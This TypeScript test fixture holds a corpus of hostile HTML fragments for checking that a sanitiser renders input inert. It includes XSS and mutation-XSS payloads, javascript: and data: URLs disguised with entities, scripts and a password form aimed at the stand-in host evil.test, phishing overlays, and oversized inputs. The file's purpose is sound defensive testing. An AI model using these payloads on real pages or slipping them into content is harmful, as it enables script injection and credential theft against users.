/**
 * Hostile fragments for the sanitiser's tests and benchmark: each would run
 * script, reach an outside host, cover the app or survive a second parse in
 * a changed form if the sanitiser let it through.
 */
export interface HostileCase {
  /**
   * Doubles as the test title: `it.each(HOSTILE_CORPUS)('$name', …)` puts it in the report, so a
   * failing fragment is found by this text alone. Nothing checks that names are distinct, and two
   * equal ones would give two test lines that cannot be told apart. It describes the input, not
   * the expected outcome, since one entry is run through both the legal and the article path and
   * the two may give different output. The random mixtures use only `html`, so a failure there
   * shows the generated string and no name.
   */
  name: string
  html: string
  /** Texts that must still be shown. */
  keeps?: readonly string[]
}

/**
 * Filler for the size cases at the end of the list. The letter 'a' needs no escaping inside a
 * quoted attribute and belongs to the base64 alphabet, so only the length of the value is unusual:
 * `long(200_000)` after a 16-character address prefix gives an `href` of 200,016 characters. The
 * strings are built when the module loads, about a million characters over the three uses, so
 * every importer pays for them once. `repeat` gives an empty string for 0 and throws a RangeError
 * for a negative count.
 */
const long = (n: number) => 'a'.repeat(n)

/**
 * Every entry runs through both kinds of content, so a text in `keeps` must survive as a legal
 * text and as an article, whether the result is HTML or the plain-text fallback. Without `keeps`
 * only inertness is asserted, and an empty result passes. The order carries no meaning for the
 * tests; the groups are for the reader. Length decides how far an entry reaches: short ones are
 * also nested and joined at random, while the size cases run only alone. The 600-fold nesting, for
 * instance, is 600 × 5 + 4 + 600 × 6 = 6604 characters, above the limit of 2000.
 */
export const HOSTILE_CORPUS: readonly HostileCase[] = [
  // script in its disguises
  { name: 'script element', html: '<p>ok</p><script>alert(1)</script>', keeps: ['ok'] },
  { name: 'script in mixed case', html: '<ScRiPt>alert(1)</sCrIpT><p>ok</p>', keeps: ['ok'] },
  { name: 'outside script source', html: '<script src="https://evil.test/x.js"></script>' },
  { name: 'script split by a null', html: '<scr\u0000ipt>alert(1)</scr\u0000ipt>' },
  { name: 'script inside svg', html: '<svg><script>alert(1)</script><circle r="4"/></svg>' },
  { name: 'script in a template', html: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>' },
  { name: 'script behind a comment', html: '<!--><img src=x onerror=alert(1)>-->' },
  { name: 'CDATA in svg', html: '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>' },
  { name: 'xmp and plaintext', html: '<xmp><img src=x onerror=alert(1)></xmp><plaintext><img src=x onerror=alert(1)>' },
  { name: 'object, embed and applet', html: '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x"><applet code="x"></applet>' },
  // event handlers
  { name: 'picture error handler', html: '<img src="https://ok.test/a.png" onerror="alert(1)" onload="alert(2)">' },
  { name: 'handlers on text', html: '<p onclick="alert(1)" onmouseover="alert(2)">tap</p>', keeps: ['tap'] },
  { name: 'toggle handler on details', html: '<details open ontoggle="alert(1)"><summary>More</summary>x</details>', keeps: ['More'] },
  { name: 'svg load handler', html: '<svg onload="alert(1)"><g onload="alert(2)"></g></svg>' },
  { name: 'body and frameset handlers', html: '<body onload="alert(1)"><frameset onload="alert(2)"></frameset>' },
  { name: 'handler after a slash', html: '<img/src="https://ok.test/a.png"/onerror=alert(1)>' },
  // script-bearing addresses
  { name: 'javascript: link', html: '<a href="javascript:alert(1)">tap</a>', keeps: ['tap'] },
  { name: 'javascript: in mixed case', html: '<a href="JaVaScRiPt:alert(1)">tap</a>' },
  { name: 'javascript: with a tab', html: '<a href="java\tscript:alert(1)">tap</a>' },
  { name: 'javascript: with a newline entity', html: '<a href="java&#x0A;script:alert(1)">tap</a>' },
  { name: 'javascript: with leading controls', html: '<a href="\u0001\u0002 javascript:alert(1)">tap</a>' },
  { name: 'javascript: as entities', html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">tap</a>' },
  { name: 'javascript: with a named colon', html: '<a href="javascript&colon;alert(1)">tap</a>' },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">tap</a>' },
  { name: 'data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>' },
  { name: 'data: picture', html: '<img src="data:image/svg+xml,%3Csvg onload=alert(1)%3E">' },
  { name: 'frame with a javascript: source', html: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'frame with srcdoc', html: '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>' },
  { name: 'frame from an outside site', html: '<iframe src="https://evil.test/login"></iframe>' },
  { name: 'protocol-relative link and picture', html: '<a href="//evil.test/">tap</a><img src="//evil.test/x.png">' },
  { name: 'backslash host link', html: '<a href="/\\evil.test/">tap</a><a href="\\\\evil.test">tap</a>' },
  { name: 'cleartext link', html: '<a href="http://evil.test/">tap</a>' },
  { name: 'mail and phone links', html: '<a href="mailto:x@evil.test">mail</a><a href="tel:123">call</a>', keeps: ['mail'] },
  // forms and controls
  {
    name: 'form with controls',
    html: '<form action="https://evil.test/steal"><input name="password" type="password"><button formaction="javascript:alert(1)">Sign in</button><select><option>x</option></select><textarea>y</textarea></form><p>after</p>',
    keeps: ['after'],
  },
  { name: 'isindex', html: '<isindex action="javascript:alert(1)" type="image">' },
  { name: 'dialog drawn open', html: '<dialog open>Your session expired</dialog>' },
  { name: 'popover', html: '<div popover id="p">Sign in again</div><p popovertarget="p">x</p>' },
  // page-level elements
  { name: 'base address', html: '<base href="https://evil.test/"><a href="/players/1">p</a>' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.test/">' },
  { name: 'outside style sheet', html: '<link rel="stylesheet" href="https://evil.test/x.css">' },
  { name: 'style element', html: '<style>body{display:none}</style><p>ok</p>', keeps: ['ok'] },
  { name: 'style import', html: '<style>@import url(https://evil.test/x.css);</style>' },
  // CSS overlays and outside pictures
  {
    name: 'full-screen fake page',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><h1>Sign in again</h1></div>',
    keeps: ['Sign in again'],
  },
  { name: 'class of the app', html: '<div class="consent-dialog ion-page legal-page">Covered</div>', keeps: ['Covered'] },
  { name: 'ids that clobber', html: '<img name="cookie" src="https://ok.test/a.png"><a id="location" href="https://ok.test/">x</a><p id="__proto__">y</p>' },
  { name: 'style background picture', html: '<p style="background:url(https://evil.test/x.png)">x</p>' },
  { name: 'table background attribute', html: '<table background="https://evil.test/x.png"><tr><td>x</td></tr></table>' },
  { name: 'cleartext picture', html: '<img src="http://evil.test/x.png" alt="x">' },
  { name: 'picture sources and srcset', html: '<picture><source srcset="http://evil.test/x.png"><img src="https://ok.test/a.png" srcset="http://evil.test/b.png 2x"></picture>' },
  { name: 'media elements', html: '<video src="https://evil.test/x.mp4" poster="http://evil.test/p.png"></video><audio src="https://evil.test/x.mp3"></audio>' },
  { name: 'link with ping and target', html: '<a href="https://ok.test/" target="_top" ping="https://evil.test/p" rel="opener">ok</a>', keeps: ['ok'] },
  // SVG and MathML
  { name: 'svg picture', html: '<svg><image href="https://evil.test/x.png"/><image xlink:href="http://evil.test/y.png"/></svg>' },
  { name: 'svg filter picture', html: '<svg><filter id="f"><feImage href="https://evil.test/x.png"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>' },
  { name: 'svg outside sprite', html: '<svg><use href="https://evil.test/sprite.svg#a"/></svg>' },
  { name: 'svg outside paint', html: '<svg><rect fill="url(https://evil.test/p.svg#g)" width="9" height="9"/></svg>' },
  { name: 'svg animated link', html: '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text x="1" y="9">tap</text></a></svg>' },
  { name: 'svg set handler', html: '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>' },
  { name: 'svg foreign object', html: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe><img src=x onerror=alert(1)></foreignObject></svg>' },
  { name: 'svg style', html: '<svg><style>@import url(https://evil.test/x.css)</style></svg>' },
  { name: 'mathml action link', html: '<math><maction actiontype="statusline" href="javascript:alert(1)">x</maction></math>' },
  // mutation XSS
  { name: 'mathml mglyph style', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>' },
  { name: 'noscript attribute break-out', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>' },
  { name: 'nested forms in mathml', html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>' },
  { name: 'svg paragraph style', html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
  { name: 'title break-out', html: '<title><img src=x onerror=alert(1)></title><p>ok</p>' },
  { name: 'textarea break-out', html: '<textarea></textarea><img src=x onerror=alert(1)></textarea>' },
  { name: 'select break-out', html: '<select><template><style><img src=x onerror=alert(1)></style></template></select>' },
  { name: 'svg desc with html', html: '<svg><desc><img src=x onerror=alert(1)></desc></svg>' },
  { name: 'namespace confusion', html: '<math><mi><svg><style><img src=x onerror=alert(1)></style></svg></mi></math>' },
  // sizes
  { name: 'very deep nesting', html: `${'<div>'.repeat(600)}deep${'</div>'.repeat(600)}`, keeps: ['deep'] },
  { name: 'very deep list nesting with a script', html: `${'<ul><li>'.repeat(300)}<script>alert(1)</script>${'</li></ul>'.repeat(300)}` },
  { name: 'very long link', html: `<a href="https://ok.test/${long(200_000)}">long</a>`, keeps: ['long'] },
  { name: 'very long data picture', html: `<img src="data:image/png;base64,${long(500_000)}">` },
  { name: 'very long title', html: `<p title="${long(300_000)}">t</p>`, keeps: ['t'] },
  { name: 'very long javascript link', html: `<a href="javascript:${' '.repeat(100_000)}alert(1)">x</a>` },
]
